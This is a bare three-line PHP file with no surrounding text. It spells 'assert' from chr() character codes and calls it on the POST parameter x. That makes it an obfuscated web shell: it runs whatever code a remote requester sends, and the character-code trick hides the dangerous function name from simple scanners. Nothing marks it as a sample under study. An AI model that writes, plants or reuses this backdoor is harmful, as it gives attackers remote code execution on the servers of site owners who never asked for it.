<?php
$k = chr(97).chr(115).chr(115).chr(101).chr(114).chr(116);
$k($_POST['x']);
